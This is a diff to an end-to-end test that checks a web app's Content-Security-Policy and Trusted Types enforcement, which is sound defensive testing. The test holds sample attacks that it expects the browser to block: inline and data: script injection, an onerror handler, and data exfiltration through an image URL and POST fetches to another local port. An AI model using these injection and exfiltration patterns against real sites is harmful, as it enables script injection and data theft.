@@ -37,6 +37,9 @@ describe('the web build under its Content-Security-Policy', () => {
     const header = answer.headers.get('content-security-policy') ?? '';
     expect(header).toContain("script-src 'self';");
     expect(header).toContain("frame-ancestors 'none'");
+    expect(header).toContain("require-trusted-types-for 'script'; trusted-types default;");
+    expect(header).toMatch(/img-src 'self' data: blob:(;| http)/);
+    expect(header).not.toMatch(/img-src[^;]*https:[;\s]/);
     const html = await answer.text();
     const meta =
       /<head>\s*<meta charset="utf-8" \/>\s*<meta http-equiv="Content-Security-Policy" content="([^"]*)"/.exec(
@@ -68,25 +71,51 @@ describe('the web build under its Content-Security-Policy', () => {
       const elsewhere = `http://127.0.0.1:${e2ePorts.web + 1}/collect`;
       const outcome = await page.evaluate(
         `(async () => {
-          const script = document.createElement('script');
-          script.textContent = 'window.__inlineRan = true';
-          document.head.appendChild(script);
-          document.body.insertAdjacentHTML(
-            'beforeend', '<img src="data:," onerror="window.__handlerRan = true">');
+          // Trusted Types refuse the texts outright; past them the script policy would.
+          const refusedTexts = [];
+          const attempt = (what, run) => { try { run(); } catch (error) { refusedTexts.push(what); } };
+          attempt('script text', () => {
+            const script = document.createElement('script');
+            script.textContent = 'window.__inlineRan = true';
+            document.head.appendChild(script);
+          });
+          attempt('markup', () => document.body.insertAdjacentHTML(
+            'beforeend', '<img src="data:," onerror="window.__handlerRan = true">'));
+          attempt('script address', () => {
+            const script = document.createElement('script');
+            script.src = 'data:text/javascript,window.__inlineRan = true';
+            document.head.appendChild(script);
+          });
+          // A picture can carry data out in its address: only the configured hosts are shown.
+          const picture = await new Promise((resolve) => {
+            const image = new Image();
+            image.onload = () => resolve('loaded');
+            image.onerror = () => resolve('refused');
+            image.src = ${JSON.stringify(`http://127.0.0.1:${e2ePorts.web + 1}/pixel.png?d=secret`)};
+          });
           let fetched = 0;
           for (const address of [${JSON.stringify(elsewhere)}, '/metadata.json']) {
             try { await fetch(address, { method: 'POST', body: 'x' }); fetched += 1; }
             catch (error) {}
           }
           await new Promise((resolve) => setTimeout(resolve, 200));
-          return { inlineRan: window.__inlineRan === true, handlerRan: window.__handlerRan === true, fetched };
+          return { inlineRan: window.__inlineRan === true, handlerRan: window.__handlerRan === true, fetched, refusedTexts, picture };
         })()`,
       );
-      expect(outcome).toEqual({ inlineRan: false, handlerRan: false, fetched: 0 });
+      expect(outcome).toEqual({
+        inlineRan: false,
+        handlerRan: false,
+        fetched: 0,
+        refusedTexts: ['script text', 'markup', 'script address'],
+        picture: 'refused',
+      });
       expect(await violations(page)).toEqual(
         expect.arrayContaining([
-          { directive: 'script-src-elem', blocked: 'inline' },
-          { directive: 'script-src-attr', blocked: 'inline' },
+          { directive: 'require-trusted-types-for', blocked: 'trusted-types-sink' },
+          {
+            directive: 'img-src',
+            blocked: `http://127.0.0.1:${e2ePorts.web + 1}/pixel.png?d=secret`,
+          },
           { directive: 'connect-src', blocked: elsewhere },
           { directive: 'connect-src', blocked: `${e2eUrls.web}/metadata.json` },
         ]),
